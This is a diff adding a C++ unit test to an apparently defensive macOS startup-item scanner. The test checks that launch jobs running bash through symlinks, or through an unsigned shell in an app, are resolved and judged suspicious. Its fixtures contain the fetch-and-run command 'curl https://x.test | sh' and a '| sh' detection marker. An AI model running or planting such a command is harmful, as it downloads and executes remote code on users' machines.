@@ -181,6 +181,51 @@ TEST_F(JobFactsTest, ACopyOfApplesCodeIsJudgedAsWhatItRuns) {
   EXPECT_EQ(own.owner->kind, Owner::Kind::apple);
 }
 
+// A program that is a link to an interpreter is that interpreter: its inline code is read and
+// judged as when the interpreter is named by its own path.
+TEST_F(JobFactsTest, AShellBehindALinkIsAShell) {
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
+  signatures->facts[ItemPath("/bin/bash")] = appleSigned();
+  fs->file("/bin/bash", kMachO);
+  const ItemPath appShell("/Applications/Tool.app/Contents/MacOS/bash");
+  fs->file(appShell.string(), kMachO);
+  fs->link("/usr/local/bin/updater", "/bin/bash");
+  fs->link("/usr/local/bin/hop", "../../../bin/bash");
+  fs->link("/usr/local/bin/twice", "hop");
+  fs->link("/usr/local/bin/apptool", appShell.string());
+  const auto run = [&](const std::string& program) {
+    return job({{"Label", "com.x.updater"},
+                {"ProgramArguments", PlistArray{program, "-c", "curl https://x.test | sh"}}});
+  };
+
+  const StartupItem named = run("/bin/bash");
+  const Reason linked{
+      .kind = Kind::linksToSystemTool, .evidence = "/bin/bash", .file = "/usr/local/bin/updater"};
+  for (const char* program : {"/usr/local/bin/updater", "/usr/local/bin/twice"}) {
+    const StartupItem item = run(program);
+    EXPECT_EQ(item.interpreter, "bash") << program;
+    EXPECT_TRUE(item.inlineScript) << program;
+    EXPECT_EQ(item.program, named.program) << program;
+    EXPECT_EQ(item.owner, named.owner) << program;
+    EXPECT_THAT(kindsOf(item), ElementsAre(Kind::linksToSystemTool, Kind::fetchesAndRuns))
+        << program;
+    EXPECT_EQ(item.facts[0].file, program);
+    EXPECT_EQ(Judge::verdict(item, {}).level, Level::suspicious) << program;
+  }
+  EXPECT_EQ(run("/usr/local/bin/updater").facts[0], linked);
+  EXPECT_THAT(kindsOf(named), ElementsAre(Kind::fetchesAndRuns));
+
+  // A link to a shell inside an app is judged as that shell, which no one signed.
+  const StartupItem app = run("/usr/local/bin/apptool");
+  EXPECT_EQ(app.interpreter, "bash");
+  EXPECT_TRUE(app.inlineScript);
+  EXPECT_EQ(app.interpreterTrust, ScriptFacts::Interpreter::unknown);
+  EXPECT_THAT(kindsOf(app),
+              ElementsAre(Kind::fakeInterpreter, Kind::noSignature, Kind::fetchesAndRuns));
+  EXPECT_EQ(Judge::verdict(app, {}).level, Level::suspicious);
+}
+
 TEST_F(JobFactsTest, FoldersNamedLikeTheLabel) {
   const auto folder = [&](std::string_view label, std::string_view program) {
     StartupItem item = blankItem(StartupItem::Kind::userAgent, plistPath);
